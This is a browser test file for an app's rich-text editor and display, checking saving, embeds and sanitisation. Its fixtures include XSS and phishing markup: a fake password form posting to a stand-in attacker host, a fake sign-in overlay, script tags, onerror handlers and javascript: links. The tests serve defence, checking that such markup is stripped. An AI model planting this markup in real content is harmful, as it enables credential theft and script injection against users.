/*
 * Drives the app in a real browser to check how rich text is typed, saved, displayed and
 * annotated. Tests start from `openApp` and then take one of two roads. `openEditor` puts a draft
 * into the note editor and `saved` presses Save and reads the answer back from a page global,
 * while `openStored` writes an item to the test server and moves the app to its display screen.
 * Both roads need a page whose app is already running, and `saved` also needs `openEditor` to have
 * run in that same page. The server and the browser are shared by the whole file; the page belongs
 * to one test, which closes it at its end.
 */
import type { Page } from 'playwright-core';
import { describe, expect, it } from 'vitest';
import { DEMO_IDS, DEMO_TOKENS } from '../server/seed/demo';
import { openStart, tabBar } from './pages';
import { useStandInAndBrowser } from './suite';

const { standIn, browser } = useStandInAndBrowser();

/**
 * Matches the Save button of the note editor and of the journal dialog alike, so `saveDisabled`
 * serves both. Only one of the two may be open at a time, because Playwright refuses to act on a
 * locator that finds two elements.
 */
const save = '.form-modal-save';
const area = '.note-rich .editor';

/**
 * The part of the modal's answer that the tests read. Both fields are optional, so a reader that
 * needs a string has to supply its own fallback.
 */
interface Saved {
  text?: string;
  summary?: string;
}

/**
 * Loads the app at its root with the `testing` query and returns once the tab bar is there, so
 * callers may use the app at once. Tests that call `tap()` must pass `phone` as true, since
 * Playwright taps only in a context with touch.
 */
async function openApp(token: string = DEMO_TOKENS.member, phone = false): Promise<Page> {
  const page = await openStart(browser, standIn, { token }, { phone });
  await page.goto(`${standIn.url}?testing`);
  await page.locator(tabBar).waitFor();
  return page;
}

/** The demo editor on a note whose rich text is `text`; the saved note lands in `globalThis.answer`. */
async function openEditor(page: Page, text: string): Promise<void> {
  // The callback runs inside the browser and cannot see this function's variables, so the text
  // travels as an argument.
  await page.evaluate((body) => {
    const opened = globalThis.yarvo!.modal.open('modules/testing/editor', 'testing.editor', {
      draft: { new: true, note: { _id: crypto.randomUUID(), privacy: 'Everyone', text: body } },
    });
    // The promise is deliberately neither awaited nor returned. `evaluate` would wait for a
    // returned promise, this one settles when the modal answers, and the test could then never get
    // as far as typing.
    void opened.then((answer) => Object.assign(globalThis, { answer }));
  }, text);
  await page.locator(area).waitFor();
}

/**
 * Reads the button's state once, at the moment of the call. Where the state follows from typing,
 * callers poll this instead of trusting a single reading.
 */
const saveDisabled = (page: Page) =>
  page.locator(save).evaluate((button) => (button as HTMLButtonElement).disabled);

/**
 * Waits until Save is enabled, presses it and returns the modal's answer. A note that the editor
 * sees as unchanged or still holds back makes the poll time out here, so a successful return also
 * proves that saving was allowed.
 */
async function saved(page: Page): Promise<Saved> {
  await expect.poll(() => saveDisabled(page)).toBe(false);
  await page.locator(save).click();
  // Waits for a truthy value, so the global must not be read before the modal has answered. What
  // comes back is a handle to an object in the page, and `jsonValue` copies it out.
  const answer = await page.waitForFunction(() => (globalThis as { answer?: Saved }).answer);
  return (await answer.jsonValue()) as Saved;
}

/** Stores a note and opens the test display screen on it. */
async function openStored(page: Page, text: string, summary?: string): Promise<void> {
  // A new id for each call keeps the notes of different tests apart on the shared server.
  const _id = crypto.randomUUID();
  await standIn.items([
    {
      _id,
      _type: 'testing.Note',
      '@author': DEMO_IDS.member,
      privacy: 'Everyone',
      title: 'Note',
      text,
      summary,
    },
  ]);
  // Changing the hash moves the app without a page load, so globals, observers and routes set up
  // beforehand stay in force. The item has to be on the server before this line, because the
  // screen looks it up by the id in the hash.
  await page.evaluate((id) => (location.hash = `#/testing/richtext/${id}`), _id);
  await page.locator('.html-output').waitFor();
}

describe('the rich-text editor', () => {
  // Each row holds a label, the steps and the expected summary. Paragraphs are joined with nothing
  // between them, giving `HelloWorld`, while the end of a heading and a line break each leave one
  // space, giving `Title Text` and `a b`.
  it.each([
    ['two paragraphs', ['Hello', 'Enter', 'World'], 'HelloWorld'],
    ['a heading and a paragraph', ['Title', 'h1', 'Enter', 'Text'], 'Title Text'],
    ['a line break', ['a', 'Shift+Enter', 'b'], 'a b'],
  ])('writes the summary of %s', async (_case, steps, summary) => {
    const page = await openApp();
    await openEditor(page, '');
    await page.locator(area).click();
    for (const step of steps) {
      // A step is a command or a text: `h1` clicks the toolbar button, anything containing `Enter`
      // is pressed as a key, which lets `Shift+Enter` through, and the rest is typed. A text
      // containing the word `Enter` can therefore not be used as a step.
      if (step === 'h1') await page.locator('.html-editor-h1').click();
      else if (step.includes('Enter')) await page.keyboard.press(step);
      else await page.keyboard.type(step);
    }
    expect((await saved(page)).summary).toBe(summary);
    await page.close();
  });

  it('pastes plain text only, and holds Save while a censored word stands', async () => {
    const page = await openApp();
    await openEditor(page, '');
    await page.locator(area).click();
    // The paste is a made-up event that carries both an HTML and a plain form of the same words.
    // If the editor took the HTML form, the saved text would hold `b` and `i` tags and the last
    // expectation would fail.
    await page.locator(area).evaluate((editor) => {
      const data = new DataTransfer();
      data.setData('text/html', '<b>Bold</b> <i>words</i>');
      data.setData('text/plain', 'Bold words');
      editor.dispatchEvent(
        new ClipboardEvent('paste', { clipboardData: data, bubbles: true, cancelable: true }),
      );
    });
    await page.keyboard.type(' heck');
    // The warning shows that the check of the text has run, so the single reading of Save on the
    // next line is not taken too early.
    await page.locator('.censored-warning:not(.censored-hidden)').waitFor();
    expect(await saveDisabled(page)).toBe(true);
    // Takes one letter away, so ` heck` becomes ` hec` and the word no longer matches. `saved`
    // then waits for Save to be released, and the pasted and typed parts come out as one
    // paragraph.
    await page.keyboard.press('Backspace');
    const note = await saved(page);
    expect(note.text).toBe('<p>Bold words hec</p>');
    await page.close();
  });

  it('opens a stored body with every format and embed unchanged and saves it back with its embeds intact', async () => {
    // One embed of each kind, written with the attributes in the order in which the editor gives
    // them back. The comparison below is on plain strings, so another order would fail even with
    // equal values.
    const embeds = [
      '<embed-bible data-mode="editor-mode" data-passage="John 3:16"></embed-bible>',
      `<embed-item data-mode="editor-mode" data-item-id="${DEMO_IDS.youngAdultsPost}" data-item-type="groups.Post" data-item-title="Post" data-item-thumbnail="http://a.bc/t.png"></embed-item>`,
      '<embed-link data-mode="editor-mode" data-link-href="https://example.org/a?b=1" data-link-title="Example"></embed-link>',
      '<embed-image data-mode="editor-mode" data-src="http://media.localhost/x/original"></embed-image>',
      '<embed-journal data-mode="editor-mode" data-id="j-1" data-title="Reflect"></embed-journal>',
      '<embed-short-answer data-mode="editor-mode" data-id="s-1" data-title="Why?"></embed-short-answer>',
      '<embed-mcq data-mode="editor-mode" data-id="m-1"></embed-mcq>',
    ];
    const stored =
      '<h1>Head</h1><h2>Sub</h2><blockquote>Quote</blockquote>' +
      '<p style="text-align: center;"><b>bold</b> <i>italic</i> x<sup>2</sup><br>next</p>' +
      `<p>${embeds.join('')}</p>`;
    const page = await openApp();
    await openEditor(page, stored);
    // The title is drawn by the embed itself, so its appearance shows that the embeds of the body
    // have come alive before the note is touched.
    await page.locator('.note-rich embed-journal', { hasText: 'Reflect' }).waitFor();
    // Filling and clearing the title brings the note back to where it began. Save must then be
    // disabled, which shows that loading the body did not itself count as a change. The empty
    // title is not what holds Save, as other tests save without one.
    await page.locator('.note-title input').fill('Touched');
    await page.locator('.note-title input').fill('');
    await expect.poll(() => saveDisabled(page)).toBe(true);

    // Makes the one real change, at the end of the second heading. It lets `saved` go through and
    // gives a body in which everything but `Sub!` must equal what was stored.
    await page.locator(area).locator('h2').click();
    await page.keyboard.press('End');
    await page.keyboard.type('!');
    const note = await saved(page);
    for (const embed of embeds) expect(note.text).toContain(embed);
    expect(note.text).toContain('<h2>Sub!</h2>');
    expect(note.text).toContain(
      '<p style="text-align: center;"><b>bold</b> <i>italic</i> x<sup>2</sup><br>next</p>',
    );
    await page.close();
  });
});

describe('a stored body with lists, underline and a picture', () => {
  const picture = 'http://media.localhost/media/c/images/p/original';
  const body = `<p>First</p><ul><li>One</li><li>Two</li></ul><p><u>under</u></p><p><img src="${picture}"></p><p>Last</p>`;

  it('keeps them in the editor when one character changes, on a phone', async () => {
    const page = await openApp(DEMO_TOKENS.member, true);
    // Answers the picture's address from the test, so that loading it needs no media server. The
    // route has to stand before the editor opens, because the body asks for the picture as soon as
    // it is drawn.
    await page.context().route(picture, (route) =>
      route.fulfill({
        contentType: 'image/svg+xml',
        body: '<svg xmlns="http://www.w3.org/2000/svg" width="10" height="10"/>',
      }),
    );
    await openEditor(page, body);
    await page.locator(area).locator('li', { hasText: 'Two' }).waitFor();
    // Puts the caret in the last paragraph, away from the list, the underline and the picture, so
    // whatever happens to those comes from loading and saving and not from the typing.
    await page.locator(area).getByText('Last').tap();
    await page.keyboard.press('End');
    await page.keyboard.type('!');
    const note = await saved(page);
    // The list items come back with a paragraph inside, `<li>One</li>` as `<li><p>One</p></li>`.
    // The rest keeps its form, apart from the typed `!`.
    expect(note.text).toBe(
      `<p>First</p><ul><li><p>One</p></li><li><p>Two</p></li></ul><p><u>under</u></p><p><img src="${picture}"></p><p>Last!</p>`,
    );
    await page.close();
  });
});

describe('the rich-text display', () => {
  it('shows the text of a body with a form, a style sheet, a fixed full-screen paragraph and an image map, none of which reaches the app, on a phone', async () => {
    const page = await openApp(DEMO_TOKENS.member, true);
    // Collects each request to the foreign host. The route sits on the context and not on the
    // page, so it also covers the popup that the link opens later.
    const away: string[] = [];
    await page.context().route('https://evil.example/**', (route) => {
      away.push(route.request().url());
      return route.fulfill({ body: 'away' });
    });
    // Each piece would show itself if it took effect: the style sheet would hide the tab bar, the
    // fixed paragraph would cover the screen, and the form and the map area would lead to
    // addresses that `away` records.
    await openStored(
      page,
      '<form action="https://evil.example/steal" method="get"><p>Password</p><input name="password">' +
        '<button>Send</button></form><style>.yarvo-tab-bar { display: none !important; }</style>' +
        '<p style="position: fixed; inset: 0; z-index: 99999; background: white">Session expired <a href="https://evil.example/login">sign in</a></p>' +
        '<p><img src="data:image/gif;base64,R0lGODlhAQABAAAAACw=" usemap="#m" alt="map"></p>' +
        '<map name="m"><area shape="default" href="https://evil.example/area"></map><p>Last line</p>',
    );
    const body = page.locator('.richtext-body');
    await body.getByText('Last line').waitFor();
    // The form's elements must be gone while the words inside them stay, so the text is counted
    // once and the elements not at all.
    expect(await body.getByText('Password').count()).toBe(1);
    expect(await body.locator('form, input, button, style, map, area').count()).toBe(0);
    expect(await page.locator(tabBar).isVisible()).toBe(true);
    const notice = body.getByText('Session expired');
    // `static` is the default position, so the inline `position: fixed` was dropped while the
    // paragraph itself was kept.
    expect(await notice.evaluate((element) => getComputedStyle(element).position)).toBe('static');

    const hash = await page.evaluate(() => location.hash);
    // The wait begins before the tap and is awaited after it. Begun afterwards, it could miss a
    // popup that had already opened.
    const popup = page.waitForEvent('popup');
    await body.getByText('sign in').tap();
    // Opened through the in-app browser, never in the app's own page.
    expect((await popup).url()).toBe('https://evil.example/login');
    // The map's default area would cover the whole picture, so with the map in force this tap
    // would follow its link. The hash, the origin and the list of requests must show that nothing
    // happened.
    await body.locator('img').tap();
    expect(await page.evaluate(() => location.hash)).toBe(hash);
    expect(new URL(page.url()).origin).toBe(new URL(standIn.url).origin);
    // One address in all: the link that was tapped on purpose. A request from the form or the map
    // area would add a second entry.
    expect(away).toEqual(['https://evil.example/login']);
    await page.close();
  });

  it('runs nothing of a stored body, shows its braces as text and opens its addresses in the in-app browser', async () => {
    const page = await openApp();
    await page.context().route('http://www.example.org/**', (route) => route.fulfill({ body: 'example' }));
    const dialogs: string[] = [];
    // A dialog blocks the page until it is answered, so it is dismissed first and its message
    // noted after. The numbers in the three alerts tell which piece of the body ran.
    page.on('dialog', (dialog) => void dialog.dismiss().then(() => dialogs.push(dialog.message())));
    await openStored(
      page,
      '<p>{{1+1}}</p><script>alert(1)</script><img src="x" onerror="alert(2)">' +
        '<p><a href="javascript:alert(3)">tap</a> and see www.example.org</p>',
      'a < b see www.example.org',
    );
    const body = page.locator('.richtext-body');
    // The braces must appear as they were written. If the body were treated as a template, the
    // text would read 2.
    await body.getByText('{{1+1}}').waitFor();
    expect(await body.locator('script, [onerror]').count()).toBe(0);
    // The summary is plain text, so its `<` has to appear as a character and must not begin a tag.
    expect(await page.locator('.richtext-summary').innerText()).toBe('a < b see www.example.org');

    const hash = await page.evaluate(() => location.hash);
    // This link must do nothing. It is clicked before the popup wait begins, so the popup awaited
    // below belongs to the click on the summary's link.
    await body.getByText('tap').click();
    const popup = page.waitForEvent('popup');
    await page.locator('.richtext-summary a.html-links').click();
    expect((await popup).url()).toBe('http://www.example.org/');
    expect(await page.evaluate(() => location.hash)).toBe(hash);
    expect(dialogs).toEqual([]);
    await page.close();
  });

  it('shows a Bible reference on two lines and opens its passage with the reference encoded', async () => {
    const page = await openApp();
    await openStored(page, '<p><embed-bible data-passage="John 3:16; Romans 8:28"></embed-bible></p>');
    const embed = page.locator('embed-bible');
    // The installed Bible module's icon.
    expect(await embed.locator('i.embed-icon.ion-book').count()).toBe(1);
    // The stored reference `John 3:16; Romans 8:28` is split at its semicolon, and each part takes
    // a line of its own.
    expect((await embed.locator('.embed-passage').innerText()).trim()).toBe('John 3:16\nRomans 8:28');
    await embed.click();
    // Encoded, so that its "; " stays part of the reference; the router may show ":" as it is.
    await expect
      .poll(() => page.evaluate(() => location.hash))
      .toMatch(/^#\/bible\/passage\/John%203(:|%3A)16%3B%20Romans%208(:|%3A)28$/);
    await page.close();
  });

  it('draws a long body in steps, whose last link opens and whose embed far down comes alive', async () => {
    const page = await openApp();
    await page.context().route('http://www.last.org/**', (route) => route.fulfill({ body: 'last' }));
    // 300 paragraphs put the embed and the link far below the first screen. That makes the body
    // long enough to be drawn in steps, which is what this test is about.
    const paragraphs = Array.from(
      { length: 300 },
      (_, n) => `<p>Paragraph ${n} of a long body, with words enough to fill a line or two on a phone.</p>`,
    );
    paragraphs.push('<p><embed-bible data-passage="John 3:16"></embed-bible></p>', '<p>see www.last.org</p>');
    await openStored(page, paragraphs.join(''));
    // The sanitiser drops classes: the paragraphs are found by their words.
    await page.locator('.richtext-body p', { hasText: 'Paragraph 0 ' }).waitFor();
    const embed = page.locator('.richtext-body embed-bible');
    const end = page.locator('.richtext-body p', { hasText: 'see www.last.org' });
    await end.scrollIntoViewIfNeeded();
    // The embed draws its passage some time after it has come near the screen, so its text is
    // polled.
    await expect
      .poll(async () => (await embed.locator('.embed-passage').innerText()).trim())
      .toBe('John 3:16');
    const popup = page.waitForEvent('popup');
    await end.locator('a.html-links').click();
    expect((await popup).url()).toBe('http://www.last.org/');
    await embed.click();
    await expect
      .poll(() => page.evaluate(() => location.hash))
      .toMatch(/^#\/bible\/passage\/John%203(:|%3A)16$/);
    await page.close();
  });

  it('never shows the unsafe markup of a long body drawn in steps, and wakes a far embed only near the screen', async () => {
    const page = await openApp(DEMO_TOKENS.member, true);
    // Every element the body ever shows, as it is placed: none may carry a script or a handler.
    await page.evaluate(() => {
      // The array is shared with the observer and put on the global object, so entries added later
      // are seen when the test reads it at the end. The observer must be in place before
      // `openStored`, which moves by hash and so leaves it running.
      const unsafe: string[] = [];
      new MutationObserver((records) => {
        for (const node of records.flatMap((record) => [...record.addedNodes])) {
          if (!(node instanceof Element) || !node.closest('.html-output')) continue;
          // A whole subtree placed at once is reported as a single added node, so the descendants
          // have to be searched as well as the node itself.
          for (const element of [node, ...node.querySelectorAll('*')]) {
            const handlers = [...element.attributes].filter((attribute) => attribute.name.startsWith('on'));
            if (['script', 'iframe'].includes(element.localName) || handlers.length)
              unsafe.push(element.outerHTML);
          }
        }
      }).observe(document.body, { childList: true, subtree: true });
      Object.assign(globalThis, { unsafe });
    });
    const checks: string[] = [];
    // An item embed asks the server whether its item exists once it wakes, so these requests show
    // when that happens.
    page.on('request', (request) => request.url().endsWith('/item.exists') && checks.push(request.url()));
    const paragraphs = Array.from(
      { length: 300 },
      (_, n) => `<p>Paragraph ${n} of a long body, with words.</p>`,
    );
    // The different numbers tell whether the image's handler, the script or the paragraph's click
    // handler ran.
    paragraphs.push(
      '<p><img src="missing.png" onerror="window.ranFar = 1"></p><script>window.ranFar = 2</script>',
      '<p onclick="window.ranFar = 3"><embed-item data-item-id="far-item" data-item-type="testing.Note" data-item-title="Far item"></embed-item></p>',
      '<p>The end</p>',
    );
    await openStored(page, paragraphs.join(''));
    const end = page.locator('.richtext-body p', { hasText: 'The end' });
    // Waits for presence in the document and not for visibility, since the end of the body is far
    // off the screen at this point.
    await end.waitFor({ state: 'attached' });
    const picture = page.locator('.richtext-body img');
    // Waits until the picture has loaded or failed, so an error handler left on it would have had
    // its chance to set `ranFar`. A picture that has already settled reports `complete` and sends
    // no further event, hence the two ways out.
    await picture.evaluate(
      (image) =>
        new Promise((settled) =>
          (image as HTMLImageElement).complete ? settled(0) : image.addEventListener('error', settled),
        ),
    );
    const embed = page.locator('.richtext-body embed-item');
    // The embed element is in the document but still empty, and no request was made for it. Both
    // are read before scrolling, as coming near the screen is what wakes it.
    expect(await embed.evaluate((element) => element.childElementCount)).toBe(0);
    expect(checks).toEqual([]);

    await end.scrollIntoViewIfNeeded();
    await embed.getByText('Far item').waitFor();
    expect(checks).toHaveLength(1);
    expect(
      await page.evaluate(() => [
        (globalThis as { unsafe?: string[] }).unsafe,
        (globalThis as { ranFar?: number }).ranFar,
      ]),
    ).toEqual([[], undefined]);
    await page.close();
  });

  it('wakes an embed of a long body while it is still a little below the screen', async () => {
    const page = await openApp(DEMO_TOKENS.member, true);
    const paragraphs = Array.from(
      { length: 300 },
      (_, n) => `<p>Paragraph ${n} of a long body, with words.</p>`,
    );
    // Inserts the embed between paragraphs 199 and 200 without replacing either, so it has plenty
    // of body on both sides.
    paragraphs.splice(
      200,
      0,
      '<p><embed-item data-item-id="near-item" data-item-type="testing.Note" data-item-title="Near item"></embed-item></p>',
    );
    await openStored(page, paragraphs.join(''));
    // Once the last paragraph is in the document, all slices are placed, and the embed can be
    // looked up and measured.
    await page.locator('.richtext-body p', { hasText: 'Paragraph 299 ' }).waitFor({ state: 'attached' });
    const embed = page.locator('.richtext-body embed-item');
    expect(await embed.evaluate((element) => element.childElementCount)).toBe(0);
    // Scrolled until the slice that holds the embed starts half a screen below the bottom edge,
    // and kept there while the slices above it lay out.
    const below = () =>
      embed.evaluate((element) => {
        const slice = element.closest('.html-slice')!;
        // `ion-content` scrolls an element inside its shadow root, so scrolling the window would
        // move nothing.
        const scroller = element.closest('ion-content')!.shadowRoot!.querySelector('.inner-scroll')!;
        // With a window 800 high and the slice's top at 5000, the gap is 4200. Scrolling by 4200 -
        // 400 = 3800 puts the top at 1200, which is 400 below the bottom edge.
        const gap = slice.getBoundingClientRect().top - window.innerHeight;
        scroller.scrollTop += gap - window.innerHeight / 2;
        return slice.getBoundingClientRect().top > window.innerHeight;
      });
    // Each round scrolls again, because slices laid out above change the distance. The count is
    // reached only while the slice is still below the edge, so an embed that woke on the screen
    // itself cannot satisfy this.
    await expect.poll(async () => (await below()) && (await embed.getByText('Near item').count())).toBe(1);
    await page.close();
  });

  it('marks an item embed of a deleted item and opens nothing on its tap', async () => {
    const page = await openApp();
    // An id that was never stored looks to the app like that of a deleted item.
    const gone = crypto.randomUUID();
    await openStored(
      page,
      `<p><embed-item data-item-id="${gone}" data-item-type="testing.Note" data-item-title="Gone"></embed-item></p>`,
    );
    const embed = page.locator('embed-item');
    // The mark appears once the check of the item is done, so the click meets an embed already
    // known to be dead.
    await embed.locator('.embed-alert').waitFor();
    const hash = await page.evaluate(() => location.hash);
    await embed.click();
    expect(await page.evaluate(() => location.hash)).toBe(hash);
    await page.close();
  });
});

describe('the embeds in the editor', () => {
  it('keeps the stored reference when the server cannot read a new one', async () => {
    const page = await openApp();
    await openEditor(
      page,
      '<p><embed-bible data-mode="editor-mode" data-passage="John 3:16"></embed-bible></p>',
    );
    await page.locator('embed-bible').click();
    await page.locator('ion-action-sheet button', { hasText: 'Edit Bible Reference' }).click();
    await page.locator('ion-alert input').fill('Nonsense');
    await page.locator('ion-alert button', { hasText: 'OK' }).click();
    // The error shows that the new reference was tried and refused. The old one must then stand
    // both in the displayed passage and in `data-passage`, the attribute that goes into the saved
    // text.
    await page.locator('embed-bible .embed-error').waitFor();
    expect(await page.locator('embed-bible .embed-passage').innerText()).toBe('John 3:16');
    expect(await page.locator('embed-bible').getAttribute('data-passage')).toBe('John 3:16');
    await page.close();
  });

  it.each(['ftp://x.org', 'example.org', 'javascript:alert(1)//http://a.bc'])(
    'refuses the link address %j with "Invalid URL"',
    async (address) => {
      const page = await openApp();
      await openEditor(page, '');
      await page.locator(area).click();
      await page.locator('.html-editor-insert').click();
      await page.locator('ion-action-sheet button', { hasText: 'Web Link' }).click();
      // The second field of the alert takes the address.
      await page.locator('ion-alert input').nth(1).fill(address);
      await page.locator('ion-alert button', { hasText: 'OK' }).click();
      const refusal = page.locator('ion-alert', { hasText: 'Invalid URL' });
      await refusal.waitFor();
      await refusal.locator('button', { hasText: 'OK' }).click();
      await page.locator('embed-link', { hasText: 'Tap to set a website link' }).waitFor();
      // After the refusal the embed remains with its prompt, and the attribute is absent, not
      // empty.
      expect(await page.locator('embed-link').getAttribute('data-link-href')).toBeNull();
      await page.close();
    },
  );
});

describe('the journal widgets', () => {
  const dialog = 'yv-journal-dialog';

  // Opens the journal dialog from `box`, fills it and waits until Save is enabled. The dialog is
  // left open, so the caller decides whether it ends by Save or by hiding the page.
  async function writeNote(page: Page, box: string, text: string): Promise<void> {
    await page.locator(box).click();
    await page.locator(`${dialog} textarea`).fill(text);
    await expect.poll(() => saveDisabled(page)).toBe(false);
  }

  it("stores a note on a plain item under the member's and the item's ids, which another member cannot read", async () => {
    const page = await openApp();
    await openStored(page, '<p>Body</p>');
    // `openStored` does not return the id it made, so it is taken from the last part of the hash
    // `#/testing/richtext/<id>`.
    const itemId = (await page.evaluate(() => location.hash)).split('/').pop()!;
    const box = '.richtext-journal';
    await page.locator(box, { hasText: 'Write notes here' }).waitFor();
    await writeNote(page, box, 'My thoughts');
    await page.locator(save).click();
    await page.locator(box, { hasText: 'My thoughts' }).waitFor();

    // An entry's id is the member's id, a dot and the item's id, so a member has one entry for
    // each item.
    const _id = `${DEMO_IDS.member}.${itemId}`;
    const mine = await standIn.callAs(DEMO_TOKENS.member, 'journal.entry.check', { _id });
    expect(mine.body).toMatchObject({
      _id,
      summary: 'My thoughts',
      '@attachment': itemId,
      attachmentType: 'testing.Note',
      title: 'Note',
    });
    // Asks for exactly the same entry with another member's token and must get nothing back.
    expect((await standIn.callAs(DEMO_TOKENS.leader, 'journal.entry.check', { _id })).body).toBeNull();
    await page.close();
  });

  it('shows a failed save and opens the dialog again with the text', async () => {
    await standIn.fail('journal.entry.update', 500, 'Disk full');
    const page = await openApp();
    await openStored(page, '<p>Body</p>');
    await writeNote(page, '.richtext-journal', 'Keep me');
    await page.locator(save).click();
    await page.locator('ion-alert', { hasText: 'API ERROR: 500: journal.entry.update: Disk full' }).waitFor();
    await page.locator('ion-alert button', { hasText: 'OK' }).click();
    // The typed text must survive the failed save, and Save must be ready for another try without
    // any further typing.
    expect(await page.locator(`${dialog} textarea`).inputValue()).toBe('Keep me');
    expect(await saveDisabled(page)).toBe(false);

    // Lifts the failure set at the start, so the second Save goes through.
    await standIn.reset();
    await page.locator(save).click();
    await page.locator('.richtext-journal', { hasText: 'Keep me' }).waitFor();
    await page.locator(dialog).waitFor({ state: 'detached' });
    await page.close();
  });

  it('counts one typed character as a change, and saves and closes a changed dialog when the page is hidden', async () => {
    const page = await openApp();
    await openStored(page, '<p>Body</p>');
    const itemId = (await page.evaluate(() => location.hash)).split('/').pop()!;
    await writeNote(page, '.richtext-journal', 'x');
    await page.evaluate(() => {
      // Playwright cannot put the page in the background, so an own property covers the browser's
      // `hidden` and the event is sent by hand. The property comes first, because a listener reads
      // it when the event arrives.
      Object.defineProperty(document, 'hidden', { configurable: true, get: () => true });
      document.dispatchEvent(new Event('visibilitychange'));
    });
    await page.locator(dialog).waitFor({ state: 'detached' });
    const _id = `${DEMO_IDS.member}.${itemId}`;
    // The dialog may close before the server has stored the entry, so the entry is polled.
    await expect
      .poll(async () => (await standIn.callAs(DEMO_TOKENS.member, 'journal.entry.check', { _id })).body)
      .toMatchObject({ summary: 'x' });
    await page.close();
  });

  it('closes an unchanged dialog when the page is hidden, on a phone, saving nothing', async () => {
    const page = await openApp(DEMO_TOKENS.member, true);
    await openStored(page, '<p>Body</p>');
    await page.locator('.richtext-journal').tap();
    // The dialog has to be open before the page is hidden, otherwise the wait for its removal
    // would pass with nothing tested.
    await page.locator(`${dialog} textarea`).waitFor();
    await page.evaluate(() => {
      Object.defineProperty(document, 'hidden', { configurable: true, get: () => true });
      document.dispatchEvent(new Event('visibilitychange'));
    });
    await page.locator(dialog).waitFor({ state: 'detached' });
    expect((await standIn.calls()).map((call) => call.call)).not.toContain('journal.entry.update');
    await page.close();
  });

  it('gives two journal spaces two ids that stay through title edits', async () => {
    const page = await openApp();
    await openEditor(page, '');
    await page.locator(area).click();
    for (const title of ['First', 'Second']) {
      await page.locator('.html-editor-insert').click();
      await page.locator('ion-action-sheet button', { hasText: 'Journal Space' }).click();
      await page.locator('ion-alert input').fill(title);
      await page.locator('ion-alert button', { hasText: 'OK' }).click();
      await page.locator('embed-journal', { hasText: title }).waitFor();
      // A sheet still leaving would match the next one's button too.
      await page.locator('ion-action-sheet').waitFor({ state: 'detached' });
    }
    // Reads the ids from the document at each call, in document order, so a reading before the
    // rename can be compared with one after it.
    const ids = () =>
      page
        .locator('embed-journal')
        .evaluateAll((spaces) => spaces.map((space) => space.getAttribute('data-id')));
    const before = await ids();
    await page.locator('embed-journal', { hasText: 'First' }).click();
    await page.locator('ion-action-sheet button', { hasText: 'Edit Journal Section' }).click();
    await page.locator('ion-alert input').fill('Renamed');
    await page.locator('ion-alert button', { hasText: 'OK' }).click();
    await page.locator('embed-journal', { hasText: 'Renamed' }).waitFor();
    expect(await ids()).toEqual(before);

    const note = await saved(page);
    // Takes the attribute text of each stored journal space, so the comparison below covers the
    // ids, the titles and the absence of further attributes.
    const stored = [...(note.text ?? '').matchAll(/<embed-journal ([^>]*)>/g)].map((match) => match[1]);
    expect(stored).toEqual([
      `data-mode="editor-mode" data-id="${before[0]}" data-title="Renamed"`,
      `data-mode="editor-mode" data-id="${before[1]}" data-title="Second"`,
    ]);
    // Two missing ids would both read as null and fold into one, so this also fails when no ids
    // were given.
    expect(new Set(before).size).toBe(2);
    await page.close();
  });
});
